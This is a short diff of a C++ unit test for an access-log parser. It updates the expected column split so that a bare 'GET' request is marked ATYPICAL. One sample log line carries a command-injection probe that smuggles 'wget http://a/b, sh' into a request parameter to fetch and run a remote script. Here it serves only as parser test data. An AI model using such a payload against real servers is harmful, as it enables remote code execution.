@@ -473,8 +473,8 @@ TEST_F(ExtendedRow, ColumnsOfEachKindOfLine)
          ""},
         {"handshake bytes", "1.2.3.4 - - " + TIME + " \"\\x16\\x03\\x01\" 400 0 \"-\" \"-\"\n",
          "1.2.3.4 ATYPICAL \\x16\\x03\\x01 400", "-", "-", "", ""},
-        {"a method alone", "1.2.3.4 - - " + TIME + " \"GET\" 400 0 \"-\" \"-\"\n", "1.2.3.4 GET  400", "-", "-", "",
-         ""},
+        {"a method alone", "1.2.3.4 - - " + TIME + " \"GET\" 400 0 \"-\" \"-\"\n", "1.2.3.4 ATYPICAL GET 400", "-", "-",
+         "", ""},
         {"the target with blanks, protocol last",
          "1.2.3.4 - - " + TIME +
              " \"GET /index.php?s=x&vars[1][]= 'wget http://a/b, sh' HTTP/1.1\" 200 5 \"-\" \"-\"\n",
